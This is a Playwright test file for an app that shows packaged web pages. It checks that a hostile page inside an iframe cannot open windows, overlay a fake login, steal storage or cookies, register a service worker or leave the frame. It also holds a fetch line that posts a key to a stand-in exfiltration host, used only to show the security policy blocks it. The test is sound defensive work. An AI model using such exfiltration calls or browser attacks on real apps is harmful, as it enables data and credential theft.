import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';

import type { Frame } from 'playwright-core';

import { withPageScript } from '../../scripts/lib/pageScriptFiles';
import { initialScreen, openApp } from '../harness/app';
import { saveScreenshot } from '../harness/artifacts';
import type { JourneyContext } from '../harness/journey';

export const name = 'a hostile packaged page reaches nothing of the app';

const productTitle = 'Product Description HomeCam W2 camera';
const faqTitle = 'FAQs\u00a0Wi-Fi Cam Guide';
const faqRoute = '/custompage_1672299373_1a8b630686';
// The sub-page the product page links to, served as the hostile page for this journey only,
// through the same page-script step as the export's pages. The script is inlined: a document
// the browser did not fetch from loopback may not fetch from loopback.
const replaced = `**/downloaded_assets${faqRoute}/details.html`;
const hostilePage = withPageScript(
  fs.readFileSync(path.join(__dirname, '..', 'fixtures', 'hostilePage.html'), 'utf8'),
  true,
);

// Every attack of the page, each of which must fail.
const attacks = [
  'window.open',
  'parent.open',
  'read the app',
  'overlay the app',
  'local storage',
  'cookies',
  'app modules',
  'app history',
  'silence crash reports',
  'top navigation',
  'service worker',
];
// These raise no error in the page; what they would do is checked in the app below.
const tries = ['own history back'];

const heading = (journey: JourneyContext, title: string) =>
  journey.page.getByRole('heading', { name: title, exact: true }).last();

async function hostileFrame(journey: JourneyContext): Promise<Frame> {
  const element = await journey.page.locator(`iframe[title="${faqTitle}"]`).last().elementHandle();
  const frame = await element?.contentFrame();
  if (!frame) throw new Error('the hostile page has no frame');
  return frame;
}

export async function run(journey: JourneyContext): Promise<void> {
  const { page, context } = journey;
  await context.route(replaced, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: hostilePage }),
  );
  // Violations of the app's own policy, from the first byte of the app on.
  await context.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  const popups: string[] = [];
  context.on('page', (opened) => popups.push(opened.url()));

  await openApp(journey);
  await page.evaluate(() => localStorage.setItem('app-marker', 'kept'));
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  assert.match(policy ?? '', /default-src 'self'/, 'index.html carries the policy');

  await initialScreen(journey).click();
  await page.getByRole('button', { name: productTitle, exact: true }).click();
  await heading(journey, productTitle).waitFor({ state: 'visible' });
  const product = page.frameLocator(`iframe[title="${productTitle}"] >> nth=-1`);
  await product.getByRole('link', { name: 'reset and re-pairing guide' }).click();
  await heading(journey, faqTitle).waitFor({ state: 'visible' });
  const address = page.url();

  const frame = await hostileFrame(journey);
  await frame.waitForFunction(
    () => {
      const results = (window as unknown as { __attacks?: Record<string, string> }).__attacks;
      return results !== undefined && !Object.values(results).includes('pending');
    },
    undefined,
    { timeout: 10_000 },
  );
  const results = await frame.evaluate(
    () => (window as unknown as { __attacks: Record<string, string> }).__attacks,
  );
  for (const attack of attacks) {
    assert.match(results[attack] ?? 'not tried', /^failed/, `${attack}: ${results[attack]}`);
  }
  for (const attempt of tries) assert.ok(attempt in results, `${attempt} was tried`);

  await page.waitForTimeout(500);
  await saveScreenshot(page, 'hostile-page');

  // What the page tried shows nowhere in the app.
  assert.equal(page.url(), address, 'the tab stays on the app, at the same screen');
  assert.equal(await page.locator('#fake-login').count(), 0, 'no panel over the app');
  assert.equal(await page.evaluate(() => localStorage.getItem('stolen')), null);
  assert.equal(await page.evaluate(() => localStorage.getItem('app-marker')), 'kept');
  assert.ok(!(await context.cookies()).some((cookie) => cookie.name === 'stolen'), 'no cookie');
  assert.equal(
    await page.evaluate(async () => (await navigator.serviceWorker.getRegistrations()).length),
    0,
    'no service worker',
  );
  assert.match(
    await page.evaluate(() => Function.prototype.toString.call(console.warn)),
    /native code|warn/,
  );
  assert.deepEqual(popups, [], `no window opened: ${popups.join(', ')}`);
  assert.ok(await heading(journey, faqTitle).isVisible(), 'the screen stays');
  // The frame's own attempts to leave for other addresses are refused by the app's frame-src:
  // those are the page's, not the app's.
  const violations = () =>
    page.evaluate(() =>
      (window as unknown as { __violations: string[] }).__violations.filter(
        (line) => !line.startsWith('frame-src'),
      ),
    );
  assert.deepEqual(await violations(), [], 'the app itself breaks none of its policy');

  // A script that got into the app could not send anything off the machine either.
  const sent = await page.evaluate(() =>
    fetch('https://exfil.example/steal', { method: 'POST', body: 'key' }).then(
      () => 'sent',
      () => 'refused',
    ),
  );
  assert.equal(sent, 'refused');
  assert.match((await violations())[0] ?? '', /^connect-src/);

  // The page's ordinary links still work: capitals are no internal link, mail goes to the
  // launcher, the internal link opens its screen, and back returns to the page.
  const hostile = page.frameLocator(`iframe[title="${faqTitle}"] >> nth=-1`);
  const frames = await page.locator('iframe').count();
  await hostile.locator('#capitals').click();
  await page.waitForTimeout(500);
  assert.equal(await page.locator('iframe').count(), frames, 'capitals open no sub-page');
  await hostile.locator('#mail').click();
  await page.waitForTimeout(300);
  assert.ok(await heading(journey, faqTitle).isVisible(), 'the page stays after a mail link');
  await hostile.locator('#product').click();
  await heading(journey, productTitle).waitFor({ state: 'visible' });
  await page.goBack();
  await heading(journey, faqTitle).waitFor({ state: 'visible' });

  // A form aimed at the whole tab, submitted by script both ways: the tab stays, no window
  // opens, and the page stays (other sites are not shown in the preview).
  const here = page.url();
  for (const submit of ['requestSubmit', 'submit'] as const) {
    const target = await hostileFrame(journey);
    await target.evaluate((how) => {
      const form = document.getElementById('to-top') as HTMLFormElement;
      if (how === 'submit') form.submit();
      else form.requestSubmit();
    }, submit);
    await page.waitForTimeout(500);
    assert.equal(page.url(), here, `${submit}: the tab stays`);
    assert.match((await hostileFrame(journey)).url(), /details\.html$/);
  }
  assert.deepEqual(popups, [], `no window opened: ${popups.join(', ')}`);

  // A script moving the frame to an internal address: the sandbox gives the page no way to ask
  // first, and the app's frame policy refuses the address; the tab and the screen stay.
  await (
    await hostileFrame(journey)
  ).evaluate(() => {
    location.href = 'zorvaneV3://custompage_1672648650_55fd56155f';
  });
  await page.waitForTimeout(500);
  assert.equal(page.url(), here, 'the tab stays after a script moves the frame');
  assert.ok(await heading(journey, faqTitle).isVisible(), 'no screen opens past the dispatch');
}
